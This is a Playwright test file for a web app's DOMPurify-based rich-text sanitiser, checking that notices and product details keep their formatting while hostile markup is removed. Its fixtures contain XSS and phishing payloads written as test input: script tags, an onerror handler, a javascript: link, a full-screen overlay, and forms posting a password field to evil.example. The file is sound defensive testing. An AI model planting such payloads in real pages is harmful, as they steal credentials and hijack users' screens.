import { test, expect } from './fixtures'
import type { Page } from '@playwright/test'

const sanitize = (page: Page, html: string) => page.evaluate((h) => (window as any).__sanitizeRichText(h) as string, html)

// DOMPurify needs a real browser's parser: these run in Chromium, not in the unit tests' DOM.
test('the shared sanitiser keeps formatting and drops what could restyle, cover, post or load from elsewhere', async ({ page }) => {
  await page.goto('/#/__test/richText')
  await expect(page.getByRole('paragraph').filter({ hasText: '富文本' })).toBeVisible()
  const cases: [string, string, string][] = [
    ['a style element, with its rules', '<style>body{background:red}</style><p>正文</p>', '<p>正文</p>'],
    ['a fixed full-screen overlay keeps its text but not its place', '<div style="position:fixed;inset:0;z-index:99999;background-color:#000">盖住</div>', '<div style="background-color: #000">盖住</div>'],
    ['a form posting elsewhere, with its fields', '<form action="https://evil.example/p" method="post"><input name="pwd"><button>提交</button></form><p>后</p>', '<p>后</p>'],
    ['scripts and handlers', '<img src="https://img.example/a.png" onerror="alert(1)"><script>alert(2)</script>', '<img src="https://img.example/a.png">'],
    ['a picture from plain http', '<p>图<img src="http://img.example/a.png"></p>', '<p>图</p>'],
    ['a picture under the asset base', '<img src="/__assets/app/static/a.png">', '<img src="/__assets/app/static/a.png">'],
    ['a picture elsewhere on this origin', '<img src="/other/a.png">', ''],
    ['a background picture through a style', '<p style="background:url(https://x.example/t.png);color:red">字</p>', '<p style="color: red">字</p>'],
    ['lists, tables and line breaks', '<ul><li>一</li></ul><table><tbody><tr><td colspan="2">格</td></tr></tbody></table>甲<br>乙', '<ul><li>一</li></ul><table><tbody><tr><td colspan="2">格</td></tr></tbody></table>甲<br>乙'],
    ['a frame', '<iframe src="https://x.example"></iframe><p>字</p>', '<p>字</p>'],
    ['an https link opens outside', '<a href="https://www.example.com/x">看</a>', '<a href="https://www.example.com/x" target="_blank" rel="noopener noreferrer">看</a>'],
    ['a registered page opens in the app', '<a href="/pagesA/noticeDetail/noticeDetail?id=1">看</a>', '<a href="#/pagesA/noticeDetail/noticeDetail?id=1">看</a>'],
    ['a script address is dropped', '<a href="javascript:alert(1)">看</a>', '<a>看</a>'],
    ['a plain http address is dropped', '<a href="http://www.example.com/">看</a>', '<a>看</a>'],
    ['a page that is not registered is dropped, and so is its target', '<a href="/pagesZ/x/x" target="_top">看</a>', '<a>看</a>'],
    ['classes that would borrow the app\'s looks', '<p class="page-frame van-overlay">字</p>', '<p>字</p>'],
  ]
  const got: string[] = []
  for (const [, html] of cases) got.push(await sanitize(page, html))
  expect(got.map((g, i) => [cases[i][0], g])).toEqual(cases.map(([name, , want]) => [name, want]))
})

test('a notice with a style element, an overlay and a form renders none of them', async ({ page }) => {
  await page.goto('/')
  await expect(page.locator('.page-frame[data-route="pages/index/index"]')).toBeVisible()
  const hostile =
    '<style>body,.page-frame{background:red!important}</style>' +
    '<div data-test="cover" style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;background:rgba(0,0,0,.9)">盖住全屏</div>' +
    '<form action="https://evil.example/steal" method="post"><input name="pwd" placeholder="密码"><button>提交</button></form>' +
    '<p>正文留下</p>'
  await page.evaluate((d) => (window as any).__sim.openWith('/pagesA/noticeDetail/noticeDetail', 'notInfo', { name: '公告', describes: d }), hostile)
  const body = page.locator('.page-frame[data-route="pagesA/noticeDetail/noticeDetail"] [data-test="notice-body"]')
  await expect(body.getByText('正文留下')).toBeVisible()
  await expect(body.locator('style, form, input, button')).toHaveCount(0)
  expect(await body.getByText('盖住全屏').evaluate((el) => getComputedStyle(el).position)).toBe('static')
  // the app's back arrow is still on top and takes the tap
  await page.getByRole('button', { name: '返回' }).click()
  await expect(page.locator('.page-frame[data-route="pagesA/noticeDetail/noticeDetail"]')).toHaveCount(0)
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')
})

test('the goods details page shows its usage line as sanitised markup, not as tags', async ({ page }) => {
  await page.goto('/#/pages/goodsUser/packageDetails?id=g105&storeId=s1')
  const rules = page.locator('.page-frame[data-route="pages/goodsUser/packageDetails"] [data-test="goods-rules"]')
  await expect(rules.locator('p')).toHaveText(['周一至周日 10:00-21:00 可用', '堂食、外带均可'])
  await expect(rules).not.toContainText('<')
  await expect(rules.locator('img, script')).toHaveCount(0)
})
